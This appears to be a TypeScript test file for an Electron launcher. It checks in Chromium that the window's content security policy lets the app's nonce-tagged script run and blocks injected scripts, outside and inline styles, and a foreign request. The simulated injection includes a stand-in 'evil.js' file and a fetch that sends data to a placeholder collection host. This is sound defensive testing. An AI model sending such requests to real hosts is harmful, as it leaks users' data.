// The window's content security policy in Chromium, on a file: page as the
// launcher's Electron window is one: our nonce-bearing script runs, while a
// script from a local file outside the app folder, an injected style sheet
// (inline or from another origin) and a request to a foreign host are refused.
// And the real page, started live, takes nothing the policy refuses.
import * as fs from "node:fs";
import * as os from "node:os";
import * as path from "node:path";
import { pathToFileURL } from "node:url";
import type { Browser } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { pagePolicy } from "../../../app/assets/modules/main/pagepolicy";
import { launchChromium } from "./chromium";
import { BrowserHarness, pageEval, pageRecord } from "./page";

const NONCE = "VGhlV2luZG93c05vbmNlMTIz";

let browser: Browser;
let harness: BrowserHarness;
let base = "";

beforeAll(async () => {
  browser = await launchChromium();
  harness = await BrowserHarness.start();
  base = fs.mkdtempSync(path.join(os.tmpdir(), "vorn-policy-"));
  fs.mkdirSync(path.join(base, "app", "assets"), { recursive: true });
  fs.mkdirSync(path.join(base, "elsewhere"));
  fs.writeFileSync(path.join(base, "app", "assets", "own.js"), "window.ownRan = true;");
  fs.writeFileSync(path.join(base, "app", "assets", "unmarked.js"), "window.unmarkedRan = true;");
  fs.writeFileSync(path.join(base, "elsewhere", "evil.js"), "window.evilRan = true;");
  fs.writeFileSync(path.join(base, "app", "assets", "own.css"), "body { margin: 3px; }");
  fs.writeFileSync(
    path.join(base, "app", "page.html"),
    `<!doctype html><html><head><meta charset="utf-8">
<meta http-equiv="Content-Security-Policy" content="${pagePolicy(["https://site-ru.vornmark.test"], NONCE)}">
<link rel="stylesheet" href="./assets/own.css">
<script nonce="${NONCE}" src="./assets/own.js"></script>
</head><body></body></html>`,
  );
});

afterAll(async () => {
  await browser?.close();
  await harness?.close();
  fs.rmSync(base, { recursive: true, force: true });
});

describe("the window's policy on a file: page", () => {
  it("runs our tagged script and refuses an outside script, injected styles and a foreign request", async () => {
    const ctx = await browser.newContext();
    const page = await ctx.newPage();
    await page.goto(pathToFileURL(path.join(base, "app", "page.html")).href);
    const outside = pathToFileURL(path.join(base, "elsewhere", "evil.js")).href;
    const outcome = await page.evaluate(async (outsideScript) => {
      const w = window as unknown as Record<string, unknown>;
      const refused: string[] = [];
      document.addEventListener("securitypolicyviolation", (e) => refused.push(`${e.effectiveDirective} ${e.blockedURI}`));
      const settle = () => new Promise((r) => setTimeout(r, 300));
      const script = (src: string) => {
        const s = document.createElement("script");
        s.src = src;
        document.head.append(s);
      };
      // Markup that some injection put in: scripts without the nonce, styles not of ours.
      script(outsideScript);
      script("./assets/unmarked.js");
      const link = document.createElement("link");
      link.rel = "stylesheet";
      link.href = "https://styles.elsewhere.test/take.css";
      document.head.append(link);
      const style = document.createElement("style");
      style.textContent = "body { margin: 40px; }";
      document.head.append(style);
      let fetched = "sent";
      try {
        await fetch("https://collect.elsewhere.test/?data=1");
      } catch (e) {
        fetched = (e as Error).name;
      }
      await settle();
      return {
        ownRan: w.ownRan === true,
        evilRan: w.evilRan === true,
        unmarkedRan: w.unmarkedRan === true,
        margin: getComputedStyle(document.body).marginTop,
        fetched,
        refused: refused.sort(),
      };
    }, outside);
    expect(outcome).toEqual({
      ownRan: true,
      evilRan: false,
      unmarkedRan: false,
      // Our own style sheet applies; the injected <style> does not.
      margin: "3px",
      fetched: "TypeError",
      refused: [
        "connect-src https://collect.elsewhere.test/?data=1",
        // Chromium names a refused local file by its scheme only; the flags above tell the two apart.
        "script-src-elem file",
        "script-src-elem file",
        "style-src-elem https://styles.elsewhere.test/take.css",
        "style-src-elem inline",
      ].sort(),
    });
    await ctx.close();
  });
});

describe("the real page under its policy", () => {
  it("starts without a single refusal of its own scripts, styles, fonts or pictures", async () => {
    const page = await harness.openLive({
      beforeScripts: `window.__refused = [];
        document.addEventListener("securitypolicyviolation", (e) => window.__refused.push(e.effectiveDirective + " " + e.blockedURI));`,
    });
    await pageEval(page, () => new Promise((r) => setTimeout(r, 500)));
    expect(await pageEval(page, () => (window as unknown as { __refused: string[] }).__refused)).toEqual([]);
    // The stand-in require has no Node modules for the page's back half; what matters here is what the policy refused.
    expect(pageRecord(page).missing).toEqual([]);
    await page.context().close();
  });
});
